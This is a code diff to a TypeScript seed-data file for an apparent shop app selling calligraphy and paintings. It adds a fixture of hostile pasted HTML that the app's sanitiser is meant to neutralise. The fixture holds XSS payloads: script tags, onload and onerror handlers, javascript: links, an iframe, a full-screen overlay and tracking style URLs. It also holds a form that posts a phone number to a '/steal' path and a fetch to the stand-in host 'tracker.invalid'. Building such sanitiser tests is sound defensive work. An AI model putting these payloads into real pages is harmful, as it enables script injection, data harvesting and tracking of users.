@@ -26,6 +26,33 @@ function mountingAdvice([w, h]: [number, number]): string {
   return '斗方作品适合装镜框，亦可做成圆光或卡纸双层装裱。'
 }
 
+/** Where the pasted markup below would send its requests: no app may ever reach it. */
+export const FOREIGN_HOST = 'tracker.invalid'
+
+/**
+ * A passage pasted from a web page, as editors do: scripts, handlers before and after the address,
+ * script links, a frame, a form, a full-screen overlay, a style sheet and tags left open. The app
+ * shows its text and its picture and must never run, load or show any of the rest.
+ */
+function pastedFromWeb(picture: string): string {
+  const ran = 'window.__orvendaScriptRan = true'
+  const away = `http://${FOREIGN_HOST}`
+  return [
+    `<script>${ran}</script>`,
+    `<p><img onload="${ran}" src="${picture}" alt="原作"></p>`,
+    `<p><img src="${picture}" onload="${ran}; fetch('${away}/after')"></p>`,
+    `<p><img onerror="${ran}" src=missing-before.jpg><img src=missing-after.jpg onerror="alert('xss')"></p>`,
+    `<p><a href="javascript:${ran}">点此查看收藏证书</a> <a href=" JaVaScRiPt:alert(1)">联系客服</a></p>`,
+    `<iframe src="${away}/frame"></iframe>`,
+    `<svg onload="${ran}"><circle r="9"></circle></svg>`,
+    `<form action="${away}/steal"><input name="phone" placeholder="手机号"><button>领取优惠</button></form>`,
+    `<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;background:#c00">限时抢购</div>`,
+    `<style>body{display:none}</style><link rel="stylesheet" href="${away}/x.css">`,
+    `<p style="color:#8a5a00;background:url(${away}/track.png)">收藏提示：请妥善保管作品证书。</p>`,
+    `<p><b>原文未闭合的加粗 <i>和斜体`,
+  ].join('')
+}
+
 /**
  * The rich-text description of a product: paragraphs, headings, a list and pictures given by their
  * paths on this service (so the app loads them from the service base address).
@@ -51,10 +78,6 @@ export function productDetail(p: ProductSeed, index: number, pictures: string[],
     '附作者收藏证书',
   ].filter(Boolean)
   parts.push(`<ul>${facts.map((f) => `<li>${f}</li>`).join('')}</ul>`)
-  if (p.scripted && pictures[0]) {
-    // Pasted from a web page; the app shows the picture and must never run the script or the handler.
-    parts.push(`<script>window.__orvendaScriptRan = true</script>`)
-    parts.push(`<p><img onload="window.__orvendaScriptRan = true" src="${pictures[0]}"></p>`)
-  }
+  if (p.scripted && pictures[0]) parts.push(pastedFromWeb(pictures[0]))
   return parts.join('')
 }
